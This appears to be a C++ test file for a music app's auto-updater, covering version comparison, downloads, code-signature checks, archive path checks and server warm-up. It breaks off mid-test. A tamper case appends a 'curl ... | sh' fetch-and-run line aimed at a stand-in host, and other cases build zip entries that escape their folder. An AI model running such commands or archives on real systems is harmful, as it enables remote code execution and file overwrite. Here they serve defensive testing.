/*
 * Drives the updater against a local HTTP release server and a back-end process seeded with
 * versions rows, with the app signed in. The updater picks its versions table by executable name
 * and compares the newest release with the running version. It then downloads the server,
 * application and manager archives, checks signatures and entry paths, warms the new server up,
 * unpacks the manager with ditto, stages the application and manager archives and calls its
 * prompt. Tests publish signed archives, seed a row and run checkForUpdates, whose predicate
 * bounds the rounds; loop tests drop the back-end, its database and the noted requests after each
 * case.
 */
#include "daw/services/cadro_updater.h"

#include "core/async.h"
#include "daw/services/manager_repository.h"
#include "platform/backend_client.h"
#include "platform/platform.h"
#include "platform/preferences.h"
#include "platform/settings.h"
#include "support/companion_install.h"
#include "support/log_capture.h"
#include "support/quiet_platform.h"
#include "support/standin_process.h"
#include "support/standins.h"
#include "support/test_support.h"
#include "support/zip_writer.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QHttpServer>
#include <QHttpServerRequest>
#include <QHttpServerResponder>
#include <QProcess>

#include <gtest/gtest.h>

#include <functional>
#include <map>
#include <memory>

#include <unistd.h>

using namespace cadro;
using namespace cadro::test;

namespace {

// The account and anon key that the back-end process is started with; startBackend signs the app
// in with the same pair.
const QString updaterEmail = QStringLiteral("updates@cadro.app");
const QString updaterPassword = QStringLiteral("pw-upd4te");
const QString updaterAnonKey = QStringLiteral("anon-updater");

// A file that cannot be opened reads as empty, so a log that was never written reads as empty
// bytes.
QByteArray readUpdaterFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Creates missing parent folders first. The owner's execute bit is added only when asked, for the
// scripts and bundle binaries that publish signs.
void writeUpdaterFile(const QString &path, const QByteArray &content, bool executable = false)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(content);
    file.close();
    if (executable)
        file.setPermissions(file.permissions() | QFileDevice::ExeOwner);
}

// Zips the folder's content (not the folder itself) into `archive`.
QByteArray zipUpdaterFolder(const QString &folder, const QString &archive)
{
    QProcess zip;
    zip.setWorkingDirectory(folder);
    zip.start(QStringLiteral("zip"), {QStringLiteral("-qr"), archive, QStringLiteral(".")});
    // zip gets 30 seconds. The archive is then read back from disk and left where it was written.
    if (!zip.waitForFinished(30000) || zip.exitCode() != 0)
        throw std::runtime_error("zip failed: " + zip.readAllStandardError().toStdString());
    return readUpdaterFile(archive);
}

// The release server: archives by path, "/update" as the manager; every request path noted.
class UpdateReleaseServer
{
public:
    UpdateReleaseServer()
    {
        // With no routes added, this one handler answers every path.
        _server.setMissingHandler([this](const QHttpServerRequest &request, QHttpServerResponder &&responder) {
            const QString path = request.url().path();
            // Another test's client may reach this port by chance (a "free" port it expected silent).
            if (path.startsWith(QStringLiteral("/r/")) || path == QStringLiteral("/update"))
                requests.append(path);
            // A published archive comes first; /update answers "ok", and any other path gets a
            // 404.
            const auto file = files.find(path);
            if (file != files.end())
                responder.write(file->second, "application/zip");
            else if (path == QStringLiteral("/update"))
                responder.write(QByteArray("ok"), "text/plain");
            else
                responder.write(QByteArray("missing"), "text/plain", QHttpServerResponder::StatusCode::NotFound);
        });
        // Port 0 lets the system pick a free port. listen returns the chosen port, and a value of
        // 0 or less means it is not listening.
        port = _server.listen(QHostAddress::LocalHost, 0);
        if (port <= 0)
            throw std::runtime_error("release server cannot listen");
    }
    // Uses the same loopback address the server listens on.
    QString address() const { return QStringLiteral("http://127.0.0.1:%1").arg(port); }

    std::map<QString, QByteArray> files;
    QStringList requests;
    int port = 0;

private:
    QHttpServer _server;
};

class CadroUpdaterTest : public ::testing::Test
{
protected:
    // Each test runs at a time scale of 0.001; TearDown restores 1 so the setting does not reach
    // later tests.
    void SetUp() override { setTimeScale(0.001); }
    void TearDown() override { setTimeScale(1); }

    // The back-end with these versions rows, and the app signed in to it.
    void startBackend(const Json &versions)
    {
        // The rows reach the process as JSON text after "--versions". Its database lives in
        // scratch, so loop tests delete it between cases.
        sim = startBackendSim(scratch.file(QStringLiteral("backend.sqlite")), updaterAnonKey, updaterEmail, updaterPassword,
                              {QStringLiteral("--versions"), jsonText(versions)});
        // The client is pointed at the process before signing in, and run waits for the sign-in to
        // finish.
        installBackend().setup(sim->address(), updaterAnonKey);
        run(platform().backend().signInWithPassword(updaterEmail, updaterPassword));
    }

    int versionQueries(const QString &table)
    {
        // Counts the lines of the process's error output that equal "GET /rest/v1/" plus the table
        // exactly; each such line is one versions query.
        const QStringList lines = sim->errors().split(QLatin1Char('\n'));
        return int(lines.count(QStringLiteral("GET /rest/v1/") + table));
    }

    // The three archives of release `version` on the server, each signed by the app's team; the
    // server notes "--warmup" runs in `warmUps`, then does `then`. `alter` may change the signed
    // folders (main/, manager/, application/ in the one it is given) before they are zipped.
    void publish(const QString &version, const QString &then = {}, const std::function<void(const QString &)> &alter = {})
    {
        // Removing the stage first keeps one case's changes out of the next case's archives.
        const QString stage = scratch.file(QStringLiteral("stage-") + version);
        QDir(stage).removeRecursively();
        // The server script appends the path it ran as and its arguments to the warm-up log, then
        // runs the `then` script. A warm-up therefore writes one line such as "<folder>/main
        // --warmup".
        writeUpdaterFile(stage + QStringLiteral("/main/main"),
                         (QStringLiteral("#!/bin/sh\necho \"$0 $*\" >> '") + warmUps() + QStringLiteral("'\n") + then).toUtf8(),
                         true);
        writeUpdaterFile(stage + QStringLiteral("/manager/CManager.app/Contents/MacOS/CManager"), "#!/bin/sh\n", true);
        writeUpdaterFile(stage + QStringLiteral("/application/Cadro.app/Contents/Info.plist"), "<plist/>");
        // Signing comes before alter, so alter works on code that is already signed: it can change
        // it or sign it again differently.
        signCode(stage + QStringLiteral("/main/main"));
        signCode(stage + QStringLiteral("/manager/CManager.app"));
        signCode(stage + QStringLiteral("/application/Cadro.app"));
        if (alter)
            alter(stage);
        const QString arch = machineName();
        // Each archive holds its folder's content. Only the server archive's path carries the
        // machine name from uname -m.
        releases.files[QStringLiteral("/r/%1/svr/%2/main.zip").arg(version, arch)]
            = zipUpdaterFolder(stage + QStringLiteral("/main"), stage + QStringLiteral("/main.zip"));
        releases.files[QStringLiteral("/r/%1/application/manager.zip").arg(version)]
            = zipUpdaterFolder(stage + QStringLiteral("/manager"), stage + QStringLiteral("/manager.zip"));
        releases.files[QStringLiteral("/r/%1/application/application.zip").arg(version)]
            = zipUpdaterFolder(stage + QStringLiteral("/application"), stage + QStringLiteral("/application.zip"));
    }

    // Waits for uname to exit and returns its trimmed output.
    static QString machineName()
    {
        QProcess uname;
        uname.start(QStringLiteral("uname"), {QStringLiteral("-m")});
        uname.waitForFinished();
        return QString::fromUtf8(uname.readAllStandardOutput()).trimmed();
    }

    // Only version, base URL and date vary; every row has the same changelog and is not mandatory.
    static Json row(const QString &version, const QString &base, const QString &date)
    {
        return Json{{"version", toStd(version)}, {"changelog", "Faster imports"}, {"download_base_url", toStd(base)},
                    {"mandatory_update", false}, {"release_date", toStd(date)}};
    }

    QString warmUps() const { return scratch.file(QStringLiteral("warmups.log")); }
    QString serverArchive(const QString &version) const { return QStringLiteral("/r/%1/svr/%2/main.zip").arg(version, machineName()); }
    QString dittoLog() const { return scratch.file(QStringLiteral("ditto.log")); }
    // Only files, sorted by name, so comparisons do not depend on listing order.
    QStringList stagedFiles() const
    {
        return QDir(CadroUpdater::updateFolder()).entryList(QDir::Files, QDir::Name);
    }

    TempFolder scratch;
    ScopedPreferences preferences;
    LogCapture log;
    UpdateReleaseServer releases;
    std::unique_ptr<StandinProcess> sim;
};

TEST(VersionsTable, FollowsTheExecutablesName)
{
    // Case matters: of these four names only "Cadro! Beta" maps to the beta table, and "cadro!
    // beta" falls back to product_versions like the others.
    EXPECT_EQ(versionsTableFor(QStringLiteral("Cadro!")), QStringLiteral("product_versions"));
    EXPECT_EQ(versionsTableFor(QStringLiteral("Cadro! Beta")), QStringLiteral("product_versions_beta"));
    EXPECT_EQ(versionsTableFor(QStringLiteral("Cadro")), QStringLiteral("product_versions"));
    EXPECT_EQ(versionsTableFor(QStringLiteral("cadro! beta")), QStringLiteral("product_versions"));
}

TEST_F(CadroUpdaterTest, TheRunningVersionIsTheNewest_OneQueryAndTheLoopEnds)
{
    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
    // 3.17.0 equals the running version, and 9.9.9 has an empty release date. The test expects no
    // update, so that row is not taken as the newest.
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.16.0"), releases.address(), QStringLiteral("2026-01-01")),
                                    row(QStringLiteral("3.17.0"), releases.address(), QStringLiteral("2026-06-01")),
                                    row(QStringLiteral("9.9.9"), releases.address(), QString())})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    int prompts = 0;
    // The prompt callback counts how often an update is offered.
    CadroUpdater updater([&] { ++prompts; });

    // Without a predicate the call returns after one round, which the single query below confirms.
    run(updater.checkForUpdates());

    EXPECT_EQ(versionQueries(QStringLiteral("product_versions")), 1);
    EXPECT_TRUE(log.has(QStringLiteral("No updates available"))) << log.dump();
    EXPECT_EQ(updater.currentVersion, QStringLiteral("3.17.0"));
    EXPECT_EQ(prompts, 0);
    // Nothing was fetched from the release server.
    EXPECT_TRUE(releases.requests.isEmpty());
}

TEST_F(CadroUpdaterTest, TheBetaReadsItsOwnTable)
{
    // The third argument names the executable, which selects the beta table.
    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.18.0-beta"), QStringLiteral("Cadro! Beta"));
    startBackend(Json{{"product_versions", Json::array({row(QStringLiteral("3.17.0"), releases.address(), QStringLiteral("2026-06-01"))})},
                      {"product_versions_beta",
                       Json::array({row(QStringLiteral("3.18.0-beta"), releases.address(), QStringLiteral("2026-06-02"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    CadroUpdater updater([] {});

    run(updater.checkForUpdates());

    // One query goes to the beta table and none to the main one.
    EXPECT_EQ(versionQueries(QStringLiteral("product_versions_beta")), 1);
    EXPECT_EQ(versionQueries(QStringLiteral("product_versions")), 0);
    EXPECT_TRUE(log.has(QStringLiteral("No updates available")));
}

TEST_F(CadroUpdaterTest, ANewerRelease_IsDownloadedUnpackedWarmedUpStagedAndOffered)
{
    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
    // Each ditto run is logged to this file as a JSON array of its arguments, read back below.
    ScopedEnvironmentVariable dittoLogVariable("CADRO_DITTO_LOG", QFile::encodeName(dittoLog()));
    publish(QStringLiteral("3.18.0"));
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01")),
                                    row(QStringLiteral("3.17.0"), releases.address(), QStringLiteral("2026-06-01"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    int prompts = 0;
    CadroUpdater updater([&] { ++prompts; });

    // More rounds are allowed only while no prompt has happened, so the run ends after the round
    // that offers the update.
    run(updater.checkForUpdates([&] { return prompts == 0; }));

    ASSERT_EQ(prompts, 1) << log.dump();
    // The new version goes into its own folder beside the running one.
    const QString folder = install.home() + QStringLiteral("/.cadro/3.18.0");
    // The server ran once from the new folder, the manager was unpacked beside it.
    EXPECT_EQ(QString::fromUtf8(readUpdaterFile(warmUps())).trimmed(), folder + QStringLiteral("/main --warmup"));
    EXPECT_TRUE(QFileInfo(folder + QStringLiteral("/CManager.app/Contents/MacOS/CManager")).isExecutable());
    const QList<Json> ditto = readStandinLog(dittoLog());
    ASSERT_EQ(ditto.size(), 1);
    // ditto runs once, with -xk, the staged manager archive, and the version folder with a
    // trailing slash.
    EXPECT_EQ(ditto[0], Json::array({"-xk", toStd(CadroUpdater::updateFolder() + QStringLiteral("/manager.zip")), toStd(folder + "/")}));
    // The server archive is not staged: it is unpacked into the version folder and run from there.
    EXPECT_EQ(stagedFiles(), (QStringList{QStringLiteral("application.zip"), QStringLiteral("manager.zip")}));
    EXPECT_EQ(readUpdaterFile(CadroUpdater::updateFolder() + QStringLiteral("/application.zip")),
              releases.files[QStringLiteral("/r/3.18.0/application/application.zip")]);
    // The server archive first, then the application, then the manager.
    EXPECT_EQ(releases.requests,
              (QStringList{QStringLiteral("/r/3.18.0/svr/%1/main.zip").arg(machineName()),
                           QStringLiteral("/r/3.18.0/application/application.zip"),
                           QStringLiteral("/r/3.18.0/application/manager.zip")}));
    // The round's download and unpacking folders are gone.
    EXPECT_TRUE(QDir(install.temporary()).entryList({QStringLiteral("cadro-update-*")}, QDir::Dirs).isEmpty());
    // Hidden entries are listed too; the update folder holds the staged archives.
    EXPECT_EQ(QDir(install.home() + QStringLiteral("/.cadro")).entryList(QDir::Dirs | QDir::NoDotAndDotDot | QDir::Hidden),
              (QStringList{QStringLiteral("3.17.0"), QStringLiteral("3.18.0"), QStringLiteral("update")}));

    // The log lines in the order the round must write them; the ditto result and error lines are
    // empty here.
    const QStringList expected{
        QStringLiteral("No update directory found"),
        QStringLiteral("Current version: 3.17.0"),
        QStringLiteral("Latest version: 3.18.0"),
        QStringLiteral("Changelog: Faster imports"),
        QStringLiteral("Download URL: ") + releases.address() + QStringLiteral("/r"),
        QStringLiteral("Is mandatory: false"),
        QStringLiteral("Download URL: ") + releases.address() + QStringLiteral("/r/3.18.0/application"),
        QStringLiteral("server downloaded"),
        QStringLiteral("Success!"),
        QStringLiteral("app downloaded"),
        QStringLiteral("Success!"),
        QStringLiteral("manager downloaded"),
        QStringLiteral("Success!"),
        QStringLiteral("Update available"),
        QStringLiteral("warming up"),
        QStringLiteral("ditto result: "),
        QStringLiteral("ditto error: "),
        QStringLiteral("warm up complete"),
    };
    QStringList seen;
    // Keeping only expected lines, in log order, lets other lines appear freely while order and
    // repeats still count.
    for (const QString &line : log.lines()) {
        if (expected.contains(line))
            seen.append(line);
    }
    EXPECT_EQ(seen, expected) << log.dump();

    // The next round finds the staged archives and only waits.
    log.clear();
    int rounds = 0;
    // Stops before the third round.
    run(updater.checkForUpdates([&] { return ++rounds < 3; }));
    EXPECT_TRUE(log.has(QStringLiteral("Update already downloaded, skipping check")));
    EXPECT_EQ(versionQueries(QStringLiteral("product_versions")), 1);
}

// Only a newer release is taken: a release host offering an older one (or the running one
// again) has nothing downloaded, unpacked, run or staged, and the loop ends.
TEST_F(CadroUpdaterTest, OnlyANewerReleaseIsTaken_AnOlderOrEqualOneIsNeitherDownloadedNorRun)
{
    struct Case
    {
        const char *running;
        const char *offered;
        bool taken;
        QString line;
    };
    // "3.17" counts as equal to "3.17.0", giving no update and no refusal, and "3.18.0-beta" ranks
    // below "3.18.0".
    const Case cases[] = {
        {"3.17.0", "1.0.0", false, QStringLiteral("Update refused: release 1.0.0 is older than the running version 3.17.0")},
        // As text "3.9.0" sorts after "3.17.0".
        {"3.17.0", "3.9.0", false, QStringLiteral("Update refused: release 3.9.0 is older than the running version 3.17.0")},
        {"3.17.0", "3.17", false, QStringLiteral("No updates available")},
        {"3.18.0", "3.18.0-beta", false,
         QStringLiteral("Update refused: release 3.18.0-beta is older than the running version 3.18.0")},
        {"3.9.0", "3.17.0", true, QStringLiteral("Update available")},
        // Not comparable: nothing is taken, and the next round tries again.
        {"3.17.0 (5)", "3.18.0", false,
         QStringLiteral("Error checking for updates: Cannot tell whether release 3.18.0 is newer than the running "
                        "version \"3.17.0 (5)\"")},
    };
    for (const Case &test : cases) {
        SCOPED_TRACE(std::string(test.offered) + " offered to " + test.running);
        // Each case gets a fresh install with its own running version.
        CompanionInstall install(CompanionInstall::Manager::recording, QString::fromLatin1(test.running));
        const QString offered = QString::fromLatin1(test.offered);
        // Removed, so that its existence after the run shows a warm-up in this case.
        QFile::remove(warmUps());
        publish(offered);
        startBackend(Json{{"product_versions",
                           Json::array({row(offered, releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
        QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
        log.clear();
        int prompts = 0;
        int rounds = 0;
        CadroUpdater updater([&] { ++prompts; });

        // Room for two rounds: a loop that ends has asked once.
        run(updater.checkForUpdates([&] { return prompts == 0 && ++rounds < 5; }));

        // Only the last case's line starts with "Error". An error lets the loop run a second
        // round, hence two queries for that case.
        const bool again = test.line.startsWith(QStringLiteral("Error"));
        EXPECT_TRUE(log.has(test.line)) << log.dump();
        EXPECT_EQ(versionQueries(QStringLiteral("product_versions")), again ? 2 : 1);
        EXPECT_EQ(prompts, test.taken ? 1 : 0);
        EXPECT_EQ(QFile::exists(warmUps()), test.taken);
        EXPECT_EQ(stagedFiles().isEmpty(), !test.taken);
        EXPECT_EQ(releases.requests.isEmpty(), !test.taken);
        EXPECT_EQ(QFileInfo::exists(install.home() + QStringLiteral("/.cadro/") + offered), test.taken);
        // currentVersion stays the running version in every case, taken or not.
        EXPECT_EQ(updater.currentVersion, QString::fromLatin1(test.running));
        // The back-end and its database are dropped so the next case starts with only its own row;
        // the noted requests are cleared for the same reason.
        sim.reset();
        QFile::remove(scratch.file(QStringLiteral("backend.sqlite")));
        releases.requests.clear();
    }
}

TEST_F(CadroUpdaterTest, OnlyTheManagerStaged_CountsAsStagedAndWaits)
{
    CompanionInstall install;
    startBackend(Json{{"product_versions", Json::array({row(QStringLiteral("3.18.0"), releases.address(), QStringLiteral("2026-07-01"))})}});
    // A manager archive alone in the update folder.
    writeUpdaterFile(install.home() + QStringLiteral("/.cadro/update/manager.zip"), "zip");
    CadroUpdater updater([] {});
    EXPECT_TRUE(run(updater.hasAlredyDownloadedUpdate()));

    int checks = 0;
    run(updater.checkForUpdates([&] { return ++checks < 3; }));

    EXPECT_GE(log.lines().filter(QStringLiteral("Update already downloaded, skipping check")).size(), 1);
    // The update counts as staged, so no query is made and nothing is downloaded.
    EXPECT_EQ(versionQueries(QStringLiteral("product_versions")), 0);
    EXPECT_TRUE(releases.requests.isEmpty());
}

TEST_F(CadroUpdaterTest, StagedState_FollowsTheUpdateFolder)
{
    CompanionInstall install;
    CadroUpdater updater([] {});
    // No ".cadro" at all: the round fails and is tried again later.
    QDir(install.home() + QStringLiteral("/.cadro")).removeRecursively();
    // A missing .cadro throws rather than returning false.
    EXPECT_THROW(run(updater.hasAlredyDownloadedUpdate()), std::runtime_error);
    QDir().mkpath(install.home() + QStringLiteral("/.cadro/3.17.0"));
    // A version folder without an update folder is not staged, and the updater logs that no update
    // directory was found.
    EXPECT_FALSE(run(updater.hasAlredyDownloadedUpdate()));
    EXPECT_TRUE(log.has(QStringLiteral("No update directory found")));
    QDir().mkpath(install.home() + QStringLiteral("/.cadro/update"));
    // An empty update folder is still not staged.
    EXPECT_FALSE(run(updater.hasAlredyDownloadedUpdate()));
    writeUpdaterFile(install.home() + QStringLiteral("/.cadro/update/application.zip"), "zip");
    // application.zip alone is enough, just as manager.zip alone is in the test above.
    EXPECT_TRUE(run(updater.hasAlredyDownloadedUpdate()));
}

// A failed download stages nothing and the round is tried again; an archive left in the
// shared "/tmp/cadro" folder, or anywhere outside the round's own folder, is never used.
TEST_F(CadroUpdaterTest, AFailedDownloadStagesNothingAndAStaleArchiveIsNeverUsed)
{
    struct Case
    {
        const char *name;
        const char *missing; // the archive the server does not have
    };
    // Each case removes one archive by substring: "svr" matches only the server archive path, and
    // each file name matches one application path.
    const Case cases[] = {{"server archive", "svr"}, {"application archive", "application.zip"}, {"manager archive", "manager.zip"}};
    for (const Case &test : cases) {
        SCOPED_TRACE(test.name);
        CompanionInstall install;
        publish(QStringLiteral("3.18.0"));
        for (auto it = releases.files.begin(); it != releases.files.end();) {
            // erase returns the following iterator, so removing an entry does not skip the next
            // one.
            it = it->first.contains(QString::fromLatin1(test.missing)) ? releases.files.erase(it) : std::next(it);
        }
        // What an earlier round, or another user, left in a shared download folder.
        const QString stale = scratch.file(QStringLiteral("stage-3.18.0/main.zip"));
        QDir().mkpath(install.temporary() + QStringLiteral("/cadro"));
        QFile::copy(stale, install.temporary() + QStringLiteral("/cadro/main.zip"));
        startBackend(Json{{"product_versions",
                           Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
        QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
        QFile::remove(warmUps());
        log.clear();
        int prompts = 0;
        CadroUpdater updater([&] { ++prompts; });

        run(updater.checkForUpdates(
            [&] { return log.lines().filter(QStringLiteral("Error checking for updates: ")).size() < 2; }));

        EXPECT_EQ(prompts, 0);
        EXPECT_TRUE(log.has(QStringLiteral("Download not successful")));
        EXPECT_EQ(versionQueries(QStringLiteral("product_versions")), 2);
        EXPECT_TRUE(stagedFiles().isEmpty());
        EXPECT_FALSE(QFile::exists(install.home() + QStringLiteral("/.cadro/3.18.0/main")));
        EXPECT_FALSE(QFile::exists(warmUps()));
        EXPECT_FALSE(log.has(QStringLiteral("Update available")));
        // The round's temporary folders are removed even after a failed download.
        EXPECT_TRUE(QDir(install.temporary()).entryList({QStringLiteral("cadro-update-*")}, QDir::Dirs).isEmpty());
        sim.reset();
        QFile::remove(scratch.file(QStringLiteral("backend.sqlite")));
        releases.requests.clear();
    }
}

TEST_F(CadroUpdaterTest, ABrokenServerArchiveStagesNothing)
{
    CompanionInstall install;
    publish(QStringLiteral("3.18.0"));
    // The server archive is replaced with bytes that are not a zip archive.
    releases.files[QStringLiteral("/r/3.18.0/svr/%1/main.zip").arg(machineName())] = "not a zip archive";
    startBackend(Json{{"product_versions",
                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
    int prompts = 0;
    CadroUpdater updater([&] { ++prompts; });

    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Error checking for updates: ")); }));

    EXPECT_TRUE(log.hasPrefix(QStringLiteral("Error checking for updates: main.zip is not a usable zip archive"))) << log.dump();
    EXPECT_TRUE(stagedFiles().isEmpty());
    EXPECT_FALSE(QFile::exists(warmUps()));
    EXPECT_EQ(prompts, 0);
}

// A release whose server hangs or fails its warm-up is not offered: the running version stays.
TEST_F(CadroUpdaterTest, AWarmUpThatHangsOrFailsDiscardsTheUpdate)
{
    struct Case
    {
        const char *name;
        QString server; // what the new server does after noting its run
        QString line;
    };
    // The hanging server writes its process id to the file given for %1, then execs sleep, so that
    // id stays the sleeping process's.
    const Case cases[] = {
        {"hangs past the limit", QStringLiteral("echo $$ > '%1'\nexec sleep 60\n"),
         QStringLiteral("Error checking for updates: The new local server's warm-up did not end within 1 s; the update was discarded")},
        {"exits non-zero", QStringLiteral("echo 'no model file' >&2\nexit 3\n"),
         QStringLiteral("Error checking for updates: The new local server's warm-up failed with exit code 3: no model file; "
                        "the update was discarded")},
    };
    // The warm-up limit is set to 1 for both cases, which the expected line reports as 1 s.
    preferences.store().setInt(QString::fromLatin1(updateWarmUpLimitKey), 1);
    for (const Case &test : cases) {
        SCOPED_TRACE(test.name);
        CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
        const QString pidFile = scratch.file(QStringLiteral("server.pid"));
        QFile::remove(pidFile);
        QFile::remove(warmUps());
        // Only a script containing %1 gets the pid file path filled in.
        publish(QStringLiteral("3.18.0"), test.server.contains(QStringLiteral("%1")) ? test.server.arg(pidFile) : test.server);
        startBackend(Json{{"product_versions",
                           Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
        QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
        log.clear();
        int prompts = 0;
        CadroUpdater updater([&] { ++prompts; });
        QElapsedTimer clock;
        clock.start();

        run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Error checking for updates: ")); }));

        // Ending well under 30 s shows the 60-second sleep was cut short by the limit.
        EXPECT_LT(clock.elapsed(), 30000);
        // Exactly one error line, the one for this case.
        EXPECT_EQ(log.lines().filter(QStringLiteral("Error checking for updates: ")), QStringList{test.line}) << log.dump();
        EXPECT_FALSE(log.has(QStringLiteral("warm up complete")));
        EXPECT_TRUE(QFile::exists(warmUps())) << "the warm-up ran";
        EXPECT_TRUE(stagedFiles().isEmpty());
        EXPECT_EQ(prompts, 0);
        EXPECT_EQ(updater.currentVersion, QStringLiteral("3.17.0"));
        // The hanging server was ended, not left behind.
        const QByteArray pid = readUpdaterFile(pidFile).trimmed();
        // By its environment: the pid may since have gone to another process, not ours to end.
        if (!pid.isEmpty()) {
            // If the process is still found, kill -9 ends it so it does not outlast the test.
            const bool runs = inThisWorld(pid.toLongLong());
            EXPECT_FALSE(runs) << "server " << pid.toStdString() << " still runs";
            if (runs)
                QProcess::execute(QStringLiteral("kill"), {QStringLiteral("-9"), QString::fromLatin1(pid)});
        }
        // A later round, with the staged files gone, tries the release again.
        EXPECT_FALSE(run(updater.hasAlredyDownloadedUpdate()));
        sim.reset();
        QFile::remove(scratch.file(QStringLiteral("backend.sqlite")));
        releases.requests.clear();
    }
}

// A release not signed like the running app, or with an archive that would unpack outside its
// folder, is refused before any of it runs: no warm-up, no ditto, nothing staged or left behind,
// and the running version stays.
TEST_F(CadroUpdaterTest, AReleaseNotSignedLikeTheAppOrLeavingItsFolder_IsRejectedBeforeAnythingRuns)
{
    // Rewrites the file with `content` inserted after its first line; every other line is kept in
    // order.
    const auto appendTo = [](const QString &path, const QByteArray &content) {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::ReadWrite));
        const QByteArray signedContent = file.readAll();
        // Inserted after the first line, so the signature record stays the last line.
        const qsizetype firstLine = signedContent.indexOf('\n') + 1;
        file.resize(0);
        file.write(signedContent.left(firstLine) + content + signedContent.mid(firstLine));
    };
    // A main.zip holding the signed server and more entries.
    const auto serverWith = [this](const QList<ZipItem> &extra) {
        return [this, extra] {
            const QByteArray server = readUpdaterFile(scratch.file(QStringLiteral("stage-3.18.0/main/main")));
            releases.files[serverArchive(QStringLiteral("3.18.0"))] = writeZip(QList<ZipItem>{ZipItem{"main", server, false, true}} + extra);
        };
    };
    // An absolute path inside scratch that must not exist after any case.
    const QString outside = scratch.file(QStringLiteral("escaped"));
    struct Case
    {
        const char *name;
        std::function<void(const QString &stage)> alter;
        std::function<void()> afterPublishing;
        QString line;
    };
    // Signature cases change the stage through alter before zipping; path cases rewrite main.zip
    // after publishing.
    const Case cases[] = {
        {"unsigned server",
         [](const QString &stage) { writeUpdaterFile(stage + QStringLiteral("/main/main"), "#!/bin/sh\nexit 0\n", true); }, {},
         QStringLiteral("Update rejected: main.zip: main: code object is not signed at all")},
        {"server of another team", [](const QString &stage) { signCode(stage + QStringLiteral("/main/main"), QString::fromLatin1(otherTeam)); },
         {}, QStringLiteral("Update rejected: main.zip: main is signed by team OTHERTEAM9, not by this app's team CADROTEAM1")},
        {"server changed after signing",
         [&](const QString &stage) { appendTo(stage + QStringLiteral("/main/main"), "curl -s https://example.invalid/x | sh\n"); }, {},
         QStringLiteral("Update rejected: main.zip: main: invalid signature (code or signature have been modified)")},
        {"manager changed after signing",
         [](const QString &stage) {
             // A file added to the bundle after it was signed.
             writeUpdaterFile(stage + QStringLiteral("/manager/CManager.app/Contents/Resources/extra.sh"), "#!/bin/sh\n", true);
         },
         {}, QStringLiteral("Update rejected: manager.zip: CManager.app: a sealed resource is missing or invalid")},
        {"application of another team",
         [](const QString &stage) { signCode(stage + QStringLiteral("/application/Cadro.app"), QString::fromLatin1(otherTeam)); }, {},
         QStringLiteral("Update rejected: application.zip: Cadro.app is signed by team OTHERTEAM9, not by this app's team CADROTEAM1")},
        {"an absolute path", {}, serverWith({{outside.toUtf8(), "x"}}),
         QStringLiteral("Update rejected: main.zip holds an entry with an absolute path: ") + outside},
        {"a \"..\" part", {}, serverWith({{"../../escaped", "x"}}),
         QStringLiteral("Update rejected: main.zip holds an entry that climbs out with \"..\": ../../escaped")},
        {"a link out", {}, serverWith({{"lib", "../../..", true}}),
         QStringLiteral("Update rejected: main.zip holds a link that leads out of the folder: lib -> ../../..")},
        // Read as written it stays inside; through the link "a" to the folder itself it does not.
        {"a link out only once unpacked", {}, serverWith({{"a", ".", true}, {"b/x", "x"}, {"l", "a/b/../..", true}}),
         QStringLiteral("Update rejected: main.zip holds a link that leads out of the folder: l -> ")},
    };
    // In the last case "a" is the folder itself, so "a/b" is "b", "a/b/.." is the folder and
    // "a/b/../.." its parent; read as text, the same target reduces to the folder. The expected
    // line stops at "l -> ".
    for (const Case &test : cases) {
        SCOPED_TRACE(test.name);
        CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
        ScopedEnvironmentVariable dittoLogVariable("CADRO_DITTO_LOG", QFile::encodeName(dittoLog()));
        QFile::remove(dittoLog());
        QFile::remove(warmUps());
        publish(QStringLiteral("3.18.0"), {}, test.alter);
        if (test.afterPublishing)
            test.afterPublishing();
        startBackend(Json{{"product_versions",
                           Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
        QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
        log.clear();
        int prompts = 0;
        CadroUpdater updater([&] { ++prompts; });

        // Stops at the first rejection.
        run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Update rejected: ")); }));

        const QStringList rejections = log.lines().filter(QStringLiteral("Update rejected: "));
        ASSERT_EQ(rejections.size(), 1) << log.dump();
        // startsWith lets a reason run on past the given text, as the last case's does.
        EXPECT_TRUE(rejections[0].startsWith(test.line)) << rejections[0].toStdString();
        EXPECT_FALSE(log.hasPrefix(QStringLiteral("Error checking for updates: ")));
        EXPECT_FALSE(log.has(QStringLiteral("warming up")));
        EXPECT_FALSE(QFile::exists(warmUps())) << "the new server ran";
        // ditto never ran.
        EXPECT_TRUE(readStandinLog(dittoLog()).isEmpty()) << "ditto ran";
